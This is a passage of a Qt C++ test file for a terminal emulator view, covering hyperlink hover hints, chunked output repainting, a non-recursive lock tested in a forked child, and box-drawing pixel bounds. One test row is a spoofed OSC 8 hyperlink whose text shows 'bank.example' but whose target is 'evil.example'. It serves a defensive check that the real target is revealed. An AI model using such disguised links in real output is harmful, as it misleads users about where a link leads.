             qPrintable(QStringLiteral("under the cursor: plain %1, with marks %2").arg(plainUnder).arg(markedUnder)));
}

void TerminalViewTest::linkTargetShowsOnHover_data()
{
    QTest::addColumn<QByteArray>("row");
    QTest::addColumn<int>("column");
    QTest::addColumn<QString>("hint");
    // The text of the link is 20 characters long and starts after "ab ", so it covers columns 3 to
    // 22, and 22 is its last cell. The text is itself an address, different from the target, which
    // is the case where the hint matters most.
    const QByteArray other = "ab \x1b]8;;https://evil.example/x\x1b\\https://bank.example\x1b]8;;\x1b\\ cd";
    QTest::newRow("a link to another address than its text") << other << 5 << QStringLiteral("Link prowadzi do: https://evil.example/x");
    QTest::newRow("its last cell") << other << 22 << QStringLiteral("Link prowadzi do: https://evil.example/x");
    QTest::newRow("beside it") << other << 1 << QString();
    QTest::newRow("a link whose text is its address")
        << QByteArray("\x1b]8;;https://bank.example\x1b\\https://bank.example\x1b]8;;\x1b\\") << 3 << QString();
    QTest::newRow("a word as the text") << QByteArray("\x1b]8;id=1;file:///etc/hosts\x1b\\hosts\x1b]8;;\x1b\\") << 0
                                       << QStringLiteral("Link prowadzi do: file:///etc/hosts");
    // The two words touch, so the link under column 5 cannot be found by the text alone: the first
    // word is columns 0 to 3 and the second 4 to 7.
    QTest::newRow("a link beside another one with the same text")
        << QByteArray("\x1b]8;;https://a.example\x1b\\docs\x1b]8;;https://b.example\x1b\\docs\x1b]8;;\x1b\\") << 5
        << QStringLiteral("Link prowadzi do: https://b.example");
    QTest::newRow("a plain address in the text") << QByteArray("see https://bank.example now") << 6 << QString();
}

// Moving the pointer over a link sets the view's tool tip; moving off it
// takes the tool tip away.
void TerminalViewTest::linkTargetShowsOnHover()
{
    QFETCH(QByteArray, row);
    QFETCH(int, column);
    QFETCH(QString, hint);
    Fixture fixture({40, 4});
    fixture.feed("\r\n" + row);
    QTest::mouseMove(fixture.view, fixture.cellCenter(column, 1).toPoint());
    QTRY_COMPARE(shownToolTip(fixture.view->toolTip()), hint);
    // Same column, but on an empty row, so that only leaving the link can take the tool tip away.
    QTest::mouseMove(fixture.view, fixture.cellCenter(column, 3).toPoint());
    QTRY_COMPARE(fixture.view->toolTip(), QString());
}

void TerminalViewTest::chunkedOutputPaintsAsWhole()
{
    // A pager on the alternate screen: a page of coloured lines, a burst of
    // lines scrolled in from the bottom, then the matches of a search shown
    // in reverse video. However the bytes arrive, and whether frames and
    // paints fall between the pieces or not, the screen must end up as a
    // paint from scratch shows it.
    auto line = [](int i) {
        // The number stands twice in the line and the colour changes with it, so a line painted in
        // the place of another cannot look right by chance.
        return "\x1b[3" + QByteArray::number(i % 7 + 1) + "mline " + QByteArray::number(i) + " word"
            + QByteArray::number(i) + "\x1b[0m " + QByteArray(40, 'x');
    };
    QByteArray bytes("\x1b[?1049h\x1b[H\x1b[2J");
    for (int i = 1; i <= 23; ++i)
        bytes += line(i) + "\r\n";
    bytes += ":";
    // Overwrites the ":" on the bottom row with the next line and scrolls by one, as a pager does,
    // 23 times in all, so the whole first page goes out of sight.
    for (int i = 24; i <= 46; ++i)
        bytes += "\r\x1b[K" + line(i) + "\r\n";
    bytes += "\x1b[K:";
    // Rows 3, 7, 11, 15 and 19 get the word in reverse video at column 6. These are small changes
    // after much scrolling, which is where a cell could be missed.
    for (int row = 3; row <= 20; row += 4)
        bytes += "\x1b[" + QByteArray::number(row) + ";6H\x1b[7mword\x1b[27m";
    bytes += "\x1b[24;2H";

    // A fixed seed, so a failing combination of size and pattern comes back on the next run.
    QRandomGenerator random(33);
    // The smallest sizes cut escape sequences and the largest is the whole output in one piece.
    // Pieces under 8 bytes get a single pattern, because with them every round takes very many
    // steps.
    for (const int size : {1, 7, 64, 333, 2000, int(bytes.size())}) {
        for (int pattern = 0; pattern < (size < 8 ? 1 : 4); ++pattern) {
            Fixture fixture({80, 24});
            fixture.other->setFocus(); // frames come from the shared timer only
            QTRY_VERIFY(!fixture.view->hasFocus());
            for (qsizetype at = 0; at < bytes.size(); at += size) {
                fixture.feed(bytes.mid(at, size));
                // Between pieces: nothing, a frame, a paint, or both.
                const quint32 what = size == 1 ? (at % 97 == 0 ? 3 : 0) : random.bounded(4);
                if (what & 1)
                    fixture.view->flushDamage();
                if (what & 2)
                    QApplication::processEvents();
            }
            fixture.view->flushDamage();
            QApplication::processEvents();
            QVERIFY2(fixture.onScreenMatchesAFreshPaint(),
                     qPrintable(QStringLiteral("pieces of %1 bytes, pattern %2").arg(size).arg(pattern)));
        }
    }
}

void TerminalViewTest::aSecondLockByItsHolderStops_data()
{
    QTest::addColumn<bool>("tryLock");
    QTest::newRow("waiting") << false;
    QTest::newRow("trying") << true;
}

// The model's lock is not recursive: a thread asking again for the lock it
// holds would wait for itself for ever (or find the model busy), so it is
// stopped at once, saying why. In a child process; the alarm only ends a
// child that waits.
void TerminalViewTest::aSecondLockByItsHolderStops()
{
    QFETCH(bool, tryLock);
    int error[2];
    // Carries what the child writes to its error output, so that the reason it gives can be
    // checked as well as the way it ended.
    QVERIFY(::pipe(error) == 0);
    const pid_t child = ::fork();
    QVERIFY(child >= 0);
    if (child == 0) {
        ::dup2(error[1], STDERR_FILENO);
        std::signal(SIGABRT, SIG_DFL); // not the test runner's crash report
        ::alarm(30);
        // A model of its own inside the child: the test needs no view for this, and the parent's
        // state is not touched.
        const SharedTerminalCore shared(4, 10);
        const TerminalCoreLock held = shared.lock();
        // The child must not get past this line. If it does, it exits normally with 1 or 2,
        // depending on whether it got the lock, and the check for a signal in the parent fails.
        const TerminalCoreLock again = tryLock ? shared.tryLock() : shared.lock();
        ::_exit(again ? 1 : 2);
    }
    ::close(error[1]);
    // The parent has closed its own writing end by now. While any writing end stays open, `read`
    // would not report the end of the data, and the loop below would wait for ever. It reads to
    // the end before waiting for the child, so a full pipe cannot block the child.
    QByteArray said;
    char buffer[512];
    for (ssize_t count = 0; (count = ::read(error[0], buffer, sizeof buffer)) > 0;)
        said.append(buffer, count);
    ::close(error[0]);
    int status = 0;
    QCOMPARE(::waitpid(child, &status, 0), child);
    // The signal itself is compared, because a child that waited for its own lock is ended by the
    // alarm, which is a signal too.
    QVERIFY2(WIFSIGNALED(status) && WTERMSIG(status) == SIGABRT, said.constData());
    QVERIFY2(said.contains("Terminal model locked again by the thread that holds it"), said.constData());
}

void TerminalViewTest::paintDoesNotWaitForABusyParser()
{
    // A view nobody types in, whose parse thread holds the core (as a pool
    // thread does mid-chunk): its paint must not wait for it, and what was
    // parsed meanwhile is painted once the core is free.
    Fixture fixture({30, 6});
    fixture.other->setFocus();
    QTRY_VERIFY(!fixture.view->hasFocus());
    fixture.feed("before\r\n");
    fixture.view->flushDamage();
    QApplication::processEvents();

    // The two flags pass between the threads and are atomic for that. `gaveUp` needs no such care,
    // since it is read only after the thread was joined.
    std::atomic<bool> held{false};
    std::atomic<bool> release{false};
    bool gaveUp = false;
    std::thread parser([&] {
        // Held until the lambda ends, so all the waiting below is done with the model locked.
        const auto core = fixture.view->lockCore();
        core->feed("\x1b[32mparsed meanwhile\x1b[0m");
        held = true;
        // Only so that a paint that does wait cannot hang the test.
        const auto limit = std::chrono::steady_clock::now() + std::chrono::seconds(60);
        while (!release && std::chrono::steady_clock::now() < limit)
            std::this_thread::sleep_for(std::chrono::milliseconds(1));
        gaveUp = !release;
    });
    // Goes on only when the other thread has the lock. Otherwise the paint could come first and
    // would prove nothing.
    while (!held)
        std::this_thread::yield();
    // Paints at once, within this call, and not later through the event loop. A paint that waited
    // for the lock would keep `release` from being set until the thread's time limit, and `gaveUp`
    // would then be true.
    fixture.view->repaint();
    release = true;
    parser.join();
    QVERIFY(!gaveUp);
    // Waits for the paint that makes up for the one done while the model was busy; no further
    // output arrives to cause it.
    QTRY_VERIFY(fixture.onScreenMatchesAFreshPaint());
    QVERIFY(fixture.view->allText().contains(QStringLiteral("parsed meanwhile")));
}

void TerminalViewTest::doubleLinesMeetSingleLinesFlush_data()
{
    // In a 9×18 cell with 1-pixel lines the centre lines are column 4 and
    // row 8; a double line's two lines lie one pixel either side of them.
    QTest::addColumn<uint>("codePoint");
    // The rectangles are given by their first and last pixel, both included, so (4, 0) to (8, 9)
    // is 5 pixels wide and 10 high.
    QTest::addColumn<QRect>("bounds");
    // The double line to the right has its lines on rows 7 and 9, and the single one comes down
    // column 4. The corner must therefore end at row 9 and have nothing left of column 4, or a
    // stump would stick out.
    QTest::newRow("╘ up single, right double: nothing left of the single line")
        << uint(0x2558) << QRect(QPoint(4, 0), QPoint(8, 9));
    // The double line downward has its lines on columns 3 and 5, so the single line on row 8 must
    // reach left to column 3 to meet the outer one, and nothing may stand above that row.
    QTest::newRow("╓ right single, down double: nothing above the single line")
        << uint(0x2553) << QRect(QPoint(3, 8), QPoint(8, 17));
    QTest::newRow("╙ up double, right single: nothing below the single line")
        << uint(0x2559) << QRect(QPoint(3, 0), QPoint(8, 8));
    QTest::newRow("╛ up single, left double: nothing right of the single line")
        << uint(0x255B) << QRect(QPoint(0, 0), QPoint(4, 9));
    QTest::newRow("╞ vertical single, right double") << uint(0x255E) << QRect(QPoint(4, 0), QPoint(8, 17));
    QTest::newRow("╫ crossing keeps its full extent") << uint(0x256B) << QRect(QPoint(0, 0), QPoint(8, 17));
}

void TerminalViewTest::doubleLinesMeetSingleLinesFlush()
{
    QFETCH(uint, codePoint);
    QFETCH(QRect, bounds);
    QImage image(9, 18, QImage::Format_RGB32);
    image.fill(Qt::black);
    {
        // In a block of its own, so the painter is finished before the pixels are read.
        QPainter painter(&image);
        BoxDrawing::draw(painter, QRect(0, 0, 9, 18), char32_t(codePoint), Qt::white, 1);
    }
    // Starts empty and grows to the smallest rectangle around all the painted pixels. It shows how
    // far the character reaches, not whether its lines have gaps.
    QRect painted;
    for (int y = 0; y < image.height(); ++y)
        for (int x = 0; x < image.width(); ++x)
            if (image.pixel(x, y) != qRgb(0, 0, 0))
                painted |= QRect(x, y, 1, 1);
    QCOMPARE(painted, bounds);
}

// Makes a `main` with a QApplication, which the widgets need, and runs all the slots. The include
// after it is needed because the class with Q_OBJECT is declared in a source file and not in a
// header.
QTEST_MAIN(TerminalViewTest)
#include "TerminalViewTest.moc"
